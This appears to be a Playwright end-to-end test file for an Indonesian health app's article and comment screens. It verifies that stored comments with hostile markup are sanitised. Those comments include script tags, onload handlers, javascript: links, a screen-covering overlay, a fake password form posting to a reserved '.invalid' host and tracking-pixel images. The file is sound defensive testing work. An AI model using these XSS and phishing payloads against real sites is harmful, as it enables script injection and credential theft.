/*
 * The articles as a reader meets them: the categories, a category's articles, scrolling for
 * more, a search, an article with its comments and a comment posted; a comment full of
 * hostile markup, stored through the service, that runs nothing and covers nothing; and one
 * typed in the app that builds no login form and makes no phone fetch from another host.
 */
import type { Browser } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, inject, it } from 'vitest'
import { createSealer } from '../../protocol/src/seal.ts'
import { DEV_APP_ID } from '../../protocol/src/dev.ts'
import { alertNamed, catchOpenedLinks, closeAlert, launchBrowser, loadingGone, nextResponse, onScreen, openedLinks, runJourney, see, shown, tap, waitForRoute } from '../support/browser.ts'
import { demo, freshAccount, toArticleCategories } from '../support/app.ts'

/**
 * Both journeys share this one browser, set once before them.
 */
let browser: Browser

beforeAll(async () => {
  browser = await launchBrowser()
})

afterAll(async () => {
  // The optional call covers a launch that failed: browser is then still undefined, and a second
  // error here would cloud the first.
  await browser?.close()
})

/**
 * Each piece backs a check in the first journey. Whatever runs leaves a value in window.__ran,
 * even a picture that fails to load (-1), while the plain words "tautan", "tutup" and "aman" are
 * looked for afterwards to show that the harmless text was kept.
 */
const PAYLOAD = [
  // a picture that loads, so a kept onload would run
  '<img src="img/icon.png" width="24" height="24" alt="ikon" onload="window.__ran = (window.__ran || 0) + 1" onerror="window.__ran = -1">',
  '<script>window.__ran = (window.__ran || 0) + 1</script>',
  '<a id="bad-link" href="javascript:window.__ran = 1">tautan</a>',
  '<div id="overlay" style="position:fixed;inset:0;z-index:99999;background:#d32f2f">tutup</div>',
  '<b>aman</b>',
].join('')

/** Signs the demo account in at the service and posts a comment there, as another phone would. */
async function postAtService(title: string, body: string): Promise<void> {
  const service = inject('serviceUrl')
  const key = (await (await fetch(`${service}/dev/public-key`)).json()) as { modulus: string; exponent: string | number }
  // The sealer takes both parts of the key as hex. An exponent that arrives as a number is
  // converted, so 65537 becomes '10001'; a string is passed on as it is.
  const seal = createSealer({ modulusHex: key.modulus, exponentHex: typeof key.exponent === 'number' ? key.exponent.toString(16) : key.exponent })
  // Seals the record and sends it as `params`, in the query for GET and in a JSON body otherwise,
  // then unwraps `data` from the answer. Any status but 200 fails the test here, before a later
  // step can trip over a missing field.
  const call = async (path: string, record: object, method = 'POST') => {
    const answer = method === 'GET'
      ? await fetch(`${service}/v1/${path}?params=${seal(record)}`)
      : await fetch(`${service}/v1/${path}`, { method, headers: { 'content-type': 'application/json' }, body: JSON.stringify({ params: seal(record) }) })
    expect(answer.status).toBe(200)
    return ((await answer.json()) as { data: Record<string, unknown> }).data
  }
  // Login has to come first: the token and user id it returns go into the envelope of both calls
  // below.
  const session = await call('login/auth', { ...demo, device: 'ios', regid: 'e2e', appid: DEV_APP_ID })
  const envelope = { token: session.token, user_id: session.user_id, regid: 'e2e', device: 'ios', appid: DEV_APP_ID }
  // The article's id is looked up by its title, and the first hit is taken. With no hit the next
  // line throws, so the title must match a stored article.
  const found = (await call('article/search', { ...envelope, keyword: title, page: 1 }, 'GET')) as { article: { article_id: number }[] }
  await call('article/comment', { ...envelope, article_id: found.article[0].article_id, comment_body: body })
}

describe('articles', () => {
  it('browses a category, scrolls, searches, reads an article and comments; hostile markup runs nothing', async () => {
    // Stored before the journey opens the app, so the comment is already there when the article's
    // page loads its comments.
    await postAtService('Periksa Kaki Anda', PAYLOAD)
    await runJourney(browser, 'articles', async ({ page, shot }) => {
      // Collects the text of every browser dialog for the check at the end. With a listener
      // attached, Playwright leaves each dialog to it, and an unanswered one would block the page,
      // hence the dismissal.
      const dialogs: string[] = []
      page.on('dialog', (dialog) => {
        dialogs.push(dialog.message())
        void dialog.dismiss()
      })
      await toArticleCategories(page, demo)
      await see(page, 'Pola Makan')
      await see(page, 'powered by:')
      await shot('categories')

      // a category: pages 1 and 2 at entry, then the loader brings page 3 on scrolling
      await (await onScreen(page, page.locator('.category').filter({ hasText: 'Pola Makan' }))).click()
      await waitForRoute(page, (r) => r.startsWith('/app/article/'))
      await loadingGone(page)
      const tiles = page.locator('.tile').filter({ visible: true })
      await expect.poll(() => tiles.count()).toBe(5)
      await see(page, 'Berbuka Puasa dengan Gula Darah Terjaga')
      expect(await tiles.first().locator('.tile-more').innerText()).toBe('Baca selengkapnya')
      await shot('category')

      // every article, from the detail's back button; then scrolling asks for more
      await tiles.first().click()
      await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))
      await loadingGone(page)
      await tap(page, 'Kembali')
      // Compared whole, not by its start: '/app/article/' followed by a category would pass a
      // startsWith test and hide a return to the wrong list.
      await waitForRoute(page, (r) => r === '/app/article' || r === '/app/article/')
      await loadingGone(page)
      const all = page.locator('.tile').filter({ visible: true })
      // Settles the count before scrolling; the check for more than 8 further down measures
      // against it.
      await expect.poll(() => all.count()).toBe(8)
      // The wait is set up before the scroll that causes the request and awaited after it. Set up
      // later, it could miss a quick answer.
      const more = nextResponse(page, '/v1/article/all')
      await all.last().scrollIntoViewIfNeeded()
      // ion-content scrolls an element of its own, so the jump goes through its scrollToBottom
      // method; 0 means without animation.
      await page.locator('ion-content').filter({ visible: true }).last().evaluate((el: HTMLElement & { scrollToBottom?: (ms: number) => Promise<void> }) => el.scrollToBottom?.(0))
      expect((await more).status()).toBe(200)
      await expect.poll(() => all.count()).toBeGreaterThan(8)
      await shot('scrolled')

      // search: literal and case-insensitive, the list replaced
      const searched = nextResponse(page, '/v1/article/search')
      await shown(page.locator('ion-searchbar input')).fill('KAKI')
      expect((await searched).status()).toBe(200)
      await loadingGone(page)
      await see(page, 'Periksa Kaki Anda Setiap Hari')
      await shot('search')

      // the article with the hostile comment: nothing runs, nothing covers the screen
      await (await onScreen(page, page.locator('.tile').filter({ hasText: 'Periksa Kaki Anda Setiap Hari' }))).click()
      await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))
      await loadingGone(page)
      await see(page, 'Komentar')
      const detail = page.locator('.article').filter({ visible: true })
      // Waits for the harmless word at the end of the payload. The checks below look for things
      // that are absent, and would pass just as well on a comment not drawn yet.
      await detail.getByText('aman', { exact: true }).waitFor()
      expect(await detail.locator('.article-body p').count()).toBeGreaterThan(1)
      // Undefined means that no handler or script ran: a run would have left 1 or more, or -1 from
      // onerror.
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
      expect(await detail.locator('script, [onload], [onerror], [style]').count()).toBe(0)
      const badLink = detail.locator('.comment-body a').filter({ hasText: 'tautan' })
      expect(await badLink.getAttribute('href')).toBeNull()
      // the would-be layer's word stays, in the flow of the comment
      await detail.locator('.comment-body').getByText(/tutup/).first().waitFor()
      // Reads the computed style, so a fixed position is caught whether it comes from an attribute
      // or from a style sheet.
      expect(await detail.locator('.comment-body, .comment-body *').evaluateAll((els) => els.filter((el) => getComputedStyle(el).position === 'fixed').length)).toBe(0)
      await badLink.click()
      expect(await page.evaluate(() => (window as unknown as { __ran?: number }).__ran)).toBeUndefined()
      const times = await detail.locator('.comment-time').allInnerTexts()
      expect(times.every((t) => /^\d{4}-\d{2}-\d{2} \d{2}:\d{2}$/.test(t))).toBe(true)
      await shot('detail')

      // a comment posted: "Comment Sent", then the field empties and the comment shows first
      const text = `Terima kasih, tips yang berguna ${Date.now() % 10000}`
      await shown(page.getByPlaceholder('Type Here')).fill(text)
      const posted = nextResponse(page, '/v1/article/comment')
      await tap(page, 'Kirim komentar')
      expect((await posted).status()).toBe(200)
      const popup = await alertNamed(page, 'Comment Sent')
      await popup.getByText('Comment Sent Successfully', { exact: true }).waitFor()
      // The text is still in the field while the popup is open. Closing the popup is what leads to
      // the reload and the empty field, so the wait for getcomment is set up between the two.
      expect(await shown(page.getByPlaceholder('Type Here')).inputValue()).toBe(text)
      const reloaded = nextResponse(page, '/v1/article/getcomment')
      await closeAlert(popup)
      expect((await reloaded).status()).toBe(200)
      await loadingGone(page)
      await expect.poll(() => detail.locator('.comment-body').first().innerText()).toBe(text)
      expect(await shown(page.getByPlaceholder('Type Here')).inputValue()).toBe('')
      await shot('commented')
      // Checked last, so that it covers the whole journey, the click on the link and the posted
      // comment included.
      expect(dialogs).toEqual([])
    })
  })

  it('a comment typed in the app builds no login form and fetches nothing from another host; the service\'s own picture shows', async () => {
    const account = await freshAccount('markup', { name: 'Rina Kartika', birthday: '1990-07-14', hp: 81377778888 })
    const service = inject('serviceUrl')
    const ownPicture = `${service}/media/articles/gula-darah-1.png`
    // The .invalid ending is reserved and never resolves, so nothing real is contacted, yet an
    // attempt still shows up as a request of the page.
    const elsewhere = 'http://other-host.invalid'
    // Each piece tries another way to build a form or to make the page fetch: src, srcset, a CSS
    // background, a frame, a video and a style sheet. "Gambar dari layanan:" is the plain text by
    // which the comment is found again.
    const hostile = [
      `<form action="${elsewhere}/steal" method="post"><input type="password" name="pw" placeholder="Kata sandi"><button formaction="${elsewhere}/x">Masuk</button></form>`,
      `<img src="${elsewhere}/pixel.png" alt="piksel">`,
      `<img src="${elsewhere}/a.png" srcset="${elsewhere}/b.png 2x">`,
      `<p style="background:url(${elsewhere}/bg.png)">Gambar dari layanan:</p>`,
      `<img src="${ownPicture}" alt="gambar layanan">`,
      `<a href="https://www.example.org/gula" target="_self">bacaan luar</a>`,
      `<iframe src="${elsewhere}/frame"></iframe><video src="${elsewhere}/v.mp4"></video><link rel="stylesheet" href="${elsewhere}/x.css">`,
    ].join('')
    await runJourney(browser, 'articles-markup', async ({ context, page, shot }) => {
      await catchOpenedLinks(context)
      const origins = new Set([new URL(inject('appUrl')).origin, new URL(service).origin])
      const foreign: string[] = []
      // Listens from before the app is opened, so its first requests count too. A data: address
      // has the origin 'null' and would be taken for a foreign one, so it is passed over.
      page.on('request', (request) => {
        const url = request.url()
        if (!url.startsWith('data:') && !origins.has(new URL(url).origin)) foreign.push(url)
      })
      await toArticleCategories(page, account)
      await (await onScreen(page, page.locator('.category').filter({ hasText: 'Cek Gula Darah' }))).click()
      await waitForRoute(page, (r) => r.startsWith('/app/article/'))
      await loadingGone(page)
      await shown(page.locator('.tile')).click()
      await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))
      await loadingGone(page)
      // The page is already on the article, so this only reads its full route, kept to compare
      // with after the outside link is clicked.
      const route = await waitForRoute(page, (r) => r.startsWith('/app/article-detail/'))

      await shown(page.getByPlaceholder('Type Here')).fill(hostile)
      const posted = nextResponse(page, '/v1/article/comment')
      await tap(page, 'Kirim komentar')
      expect((await posted).status()).toBe(200)
      const reloaded = nextResponse(page, '/v1/article/getcomment')
      await closeAlert(await alertNamed(page, 'Comment Sent'))
      expect((await reloaded).status()).toBe(200)
      await loadingGone(page)

      const comment = shown(page.locator('.comment').filter({ hasText: 'Gambar dari layanan:' }))
      await comment.waitFor()
      const body = comment.locator('.comment-body')
      // no form, field or button; the button's word stays as text
      expect(await body.locator('form, input, button, textarea, select, iframe, video, link, [style], [srcset]').count()).toBe(0)
      await body.getByText('Masuk').waitFor()
      // Searched on the whole page, not just in the comment, so a password field drawn elsewhere
      // would be found as well.
      expect(await page.getByPlaceholder('Kata sandi').count()).toBe(0)
      // the service's own picture shows; those from elsewhere are links the reader may open
      const picture = body.getByRole('img', { name: 'gambar layanan' })
      expect(await picture.getAttribute('src')).toBe(ownPicture)
      // `complete` is also true for a picture that failed to load; a natural width above 0 shows
      // that it was really decoded.
      await page.waitForFunction((src) => Array.from(document.querySelectorAll<HTMLImageElement>('.comment-body img')).some((img) => img.src === src && img.complete && img.naturalWidth > 0), ownPicture)
      expect(await body.locator('img').count()).toBe(1)
      // The foreign picture has become a link named by its alt text, with its address kept;
      // nothing is fetched unless the reader opens it.
      expect(await body.getByRole('link', { name: 'piksel' }).getAttribute('href')).toBe(`${elsewhere}/pixel.png`)
      await shot('hostile-comment')

      // a link opens outside the app: the app's window stays where it was
      const link = body.getByRole('link', { name: 'bacaan luar' })
      // The comment asked for target="_self", which would have replaced the app's own page; the
      // shown link carries _blank instead.
      expect([await link.getAttribute('target'), await link.getAttribute('rel')]).toEqual(['_blank', 'noopener noreferrer'])
      await link.click()
      await expect.poll(() => openedLinks(page)).toEqual(['https://www.example.org/gula'])
      expect(await waitForRoute(page, (r) => r === route)).toBe(route)
      // A link opened as a second page of this context would make the count 2.
      expect(context.pages()).toHaveLength(1)
      // Left to the end so that requests made while drawing the comment and after clicking the
      // link are counted.
      expect(foreign).toEqual([])
    })
  })
})
